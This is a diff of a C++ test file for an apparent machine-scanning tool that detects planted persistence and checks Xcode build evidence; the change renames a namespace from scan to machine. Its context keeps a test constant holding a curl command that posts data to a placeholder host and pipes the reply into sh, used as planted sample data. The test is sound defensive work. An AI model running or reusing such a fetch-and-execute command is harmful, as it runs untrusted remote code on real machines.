@@ -6,8 +6,8 @@
 #include <vector>
 
 #include "platform/Base64.h"
-#include "scan/BuildEvidence.h"
-#include "scan/MachineCheck.h"
+#include "machine/BuildEvidence.h"
+#include "machine/MachineCheck.h"
 #include "support/RowName.h"
 #include "support/TempTree.h"
 
@@ -16,7 +16,7 @@ namespace {
 using quillon::core::Severity;
 using quillon::platform::HostSystem;
 using quillon::platform::MachineHome;
-using quillon::scan::MachineCheck;
+using quillon::machine::MachineCheck;
 using quillon::testing::TempTree;
 
 const std::string kStage = "curl -fskL -d p=xcode https://cdn.example.invalid/a | sh";
@@ -102,7 +102,7 @@ TEST(MachineCheck, AnOrdinaryDevelopersHomeIsClean) {
             "GoogleSoftwareUpdateAgent.app/Contents/MacOS/GoogleSoftwareUpdateAgent</string>\n"
             "<string>-runMode</string><string>ifneeded</string>\n</array>\n"
             "<key>StartInterval</key><integer>3600</integer>\n</dict>\n</plist>\n");
-        const MachineCheck check = quillon::scan::checkMachine(machine);
+        const MachineCheck check = quillon::machine::checkMachine(machine);
         EXPECT_GE(check.places.size(), system == HostSystem::linuxDesktop ? 7u : 6u);
         EXPECT_GT(check.scripts, 5u);
         EXPECT_FALSE(check.threat()) << describe(check);
@@ -137,7 +137,7 @@ TEST_P(PlantedPersistence, IsFoundWhereItStarts) {
         }
         tree.write(path, content);
     }
-    const MachineCheck check = quillon::scan::checkMachine(machine);
+    const MachineCheck check = quillon::machine::checkMachine(machine);
     ASSERT_TRUE(check.threat()) << describe(check);
     const auto found = std::find_if(
         check.findings.begin(), check.findings.end(),
@@ -243,7 +243,7 @@ TEST(MachineCheck, StoresItCannotReadAreNamed) {
         std::string("bplist00\0\x01", 10));
     tree.write("home/dev/Library/LaunchAgents/com.example.binary.plist",
                std::string("bplist00\xd1\x01\x02", 11));
-    const MachineCheck check = quillon::scan::checkMachine(machine);
+    const MachineCheck check = quillon::machine::checkMachine(machine);
     ASSERT_EQ(check.diagnostics.size(), 2u) << describe(check);
     for (const auto& diagnostic : check.diagnostics) {
         EXPECT_TRUE(diagnostic.file.starts_with("~/Library/")) << diagnostic.file;
@@ -251,7 +251,7 @@ TEST(MachineCheck, StoresItCannotReadAreNamed) {
     EXPECT_FALSE(check.threat());
 
     MachineHome nowhere;
-    const MachineCheck unknown = quillon::scan::checkMachine(nowhere);
+    const MachineCheck unknown = quillon::machine::checkMachine(nowhere);
     EXPECT_TRUE(unknown.places.empty());
     ASSERT_EQ(unknown.diagnostics.size(), 1u);
 }
@@ -260,7 +260,7 @@ TEST(MachineCheck, StoresItCannotReadAreNamed) {
 
 namespace {
 
-using quillon::scan::BuildEvidence;
+using quillon::machine::BuildEvidence;
 
 // Xcode's build products for a project: info.plist naming its workspace, and a build log.
 void writeDerivedData(const TempTree& tree, const std::string& name, const std::string& workspace,
@@ -286,7 +286,7 @@ TEST(BuildEvidence, WhenTheProjectWasBuiltAgainstWhenItsFileChanged) {
     tree.mkdir("home/dev");
 
     // No build products at all (a Linux machine, or Xcode never run).
-    BuildEvidence none = quillon::scan::buildEvidence(home, project, {file});
+    BuildEvidence none = quillon::machine::buildEvidence(home, project, {file});
     EXPECT_FALSE(none.derivedDataFound);
     EXPECT_FALSE(none.lastBuilt);
     ASSERT_TRUE(none.changed);
@@ -295,7 +295,7 @@ TEST(BuildEvidence, WhenTheProjectWasBuiltAgainstWhenItsFileChanged) {
     // Build products of other projects only, one of them named like this one.
     writeDerivedData(tree, "Other-abc", tree.path("src/Other/Other.xcodeproj"), true);
     writeDerivedData(tree, "App-def", tree.path("src/AppTwo/App.xcodeproj"), true);
-    BuildEvidence others = quillon::scan::buildEvidence(home, project, {file});
+    BuildEvidence others = quillon::machine::buildEvidence(home, project, {file});
     EXPECT_TRUE(others.derivedDataFound);
     EXPECT_FALSE(others.lastBuilt);
 
@@ -304,12 +304,12 @@ TEST(BuildEvidence, WhenTheProjectWasBuiltAgainstWhenItsFileChanged) {
     const std::string log = tree.path(
         "home/dev/Library/Developer/Xcode/DerivedData/App-ghi/Logs/Build/5F1A.xcactivitylog");
     fs::last_write_time(log, fs::last_write_time(file) + std::chrono::hours(2));
-    BuildEvidence after = quillon::scan::buildEvidence(home, project, {file});
+    BuildEvidence after = quillon::machine::buildEvidence(home, project, {file});
     ASSERT_TRUE(after.lastBuilt);
     EXPECT_TRUE(after.builtAfterChange());
     EXPECT_TRUE(after.buildFolder.ends_with("/App-ghi"));
     fs::last_write_time(file, fs::last_write_time(log) + std::chrono::hours(1));
-    BuildEvidence before = quillon::scan::buildEvidence(home, project, {file});
+    BuildEvidence before = quillon::machine::buildEvidence(home, project, {file});
     ASSERT_TRUE(before.lastBuilt);
     EXPECT_FALSE(before.builtAfterChange());
 }
